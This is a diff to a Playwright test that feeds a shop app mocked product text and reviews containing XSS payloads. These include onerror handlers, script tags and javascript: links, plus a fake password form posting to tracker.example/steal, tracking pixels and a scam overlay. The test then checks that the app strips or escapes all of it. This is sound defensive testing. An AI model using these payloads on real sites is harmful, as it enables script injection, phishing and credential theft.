@@ -137,24 +137,42 @@ test('a new phone number registers with the SMS code and ends logged in on the o
   await expect(page).not.toHaveURL(/#\/(login|reg)$/)
 })
 
-test('rich text from the service is shown without scripts or handlers', async ({ page }) => {
+test('shop rich text keeps only formatting and the shop\'s pictures; a review is shown as its text', async ({ page }) => {
+  const outside: string[] = []
+  await page.route('https://tracker.example/**', (route) => {
+    outside.push(route.request().url())
+    return route.abort()
+  })
+  const review = '<style>body{display:none}</style><div class="van-overlay">账号异常，请加客服微信</div>\n第二行<img src="https://tracker.example/r.gif">'
   await page.route('**/product/productDetail?**', async (route) => {
     const reply = await (await route.fetch()).json()
-    reply.data.productDetail = { appDescription: '<p id="desc">实木</p><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script>' }
-    reply.data.productComments = [{ phoneNumber: '138****0001', content: '<b id="rv">好</b><img src="y" onerror="window.hacked=3">', createdTimestamp: Date.now() }]
+    reply.data.productDetail = {
+      appDescription:
+        '<p class="van-overlay" style="position:fixed;inset:0" id="app">实木</p><style>.details{display:none}</style>' +
+        '<form action="https://tracker.example/steal"><input name="password"><button>提交</button></form>' +
+        '<img src="https://tracker.example/d.gif" alt="像素"><img src="x" onerror="window.hacked=1"><script>window.hacked=2</script>',
+    }
+    reply.data.productComments = [{ phoneNumber: '138****0001', content: review, createdTimestamp: Date.now() }]
     await route.fulfill({ json: reply })
   })
   await page.route('**/user/getAgreement', (route) =>
-    route.fulfill({ json: { status: 0, data: { content: '<h2 id="ag">协议</h2><iframe src="javascript:window.hacked=4"></iframe><a href="javascript:window.hacked=5">链接</a>' } } }),
+    route.fulfill({ json: { status: 0, data: { content: '<h2>协议</h2><iframe src="javascript:window.hacked=4"></iframe><a href="javascript:window.hacked=5">链接</a>' } } }),
   )
   await openApp(page, details(SOFA))
-  await expect(page.locator('#desc')).toHaveText('实木')
-  await expect(page.locator('#rv')).toHaveText('好')
-  const area = page.locator('.details')
-  expect(await area.locator('script, [onerror]').count()).toBe(0)
+  const description = page.getByTestId('description')
+  await expect(description.locator('p')).toHaveText('实木')
+  expect(await description.locator('style, form, input, button, script, [onerror], [style], [class], [id]').count()).toBe(0)
+  expect(await description.locator('img').evaluateAll((pictures) => pictures.map((img) => img.getAttribute('src')))).toEqual([null, 'x'])
+  const text = page.getByTestId('review-text')
+  // innerText keeps a line break only where the page shows one.
+  expect(await text.evaluate((el) => (el as HTMLElement).innerText)).toBe(review)
+  expect(await text.locator('*').count()).toBe(0)
+  // The page is there and nothing was asked of the outside host.
+  await expect(page.getByTestId('name')).toBeVisible()
+  expect(outside).toEqual([])
 
   await moveTo(page, '/#/useragreement')
-  await expect(page.locator('#ag')).toHaveText('协议')
+  await expect(page.getByTestId('agreement').locator('h2')).toHaveText('协议')
   expect(await page.getByTestId('agreement').locator('iframe, [href^="javascript"]').count()).toBe(0)
   await page.getByTestId('agreement').getByText('链接').click()
   expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined()
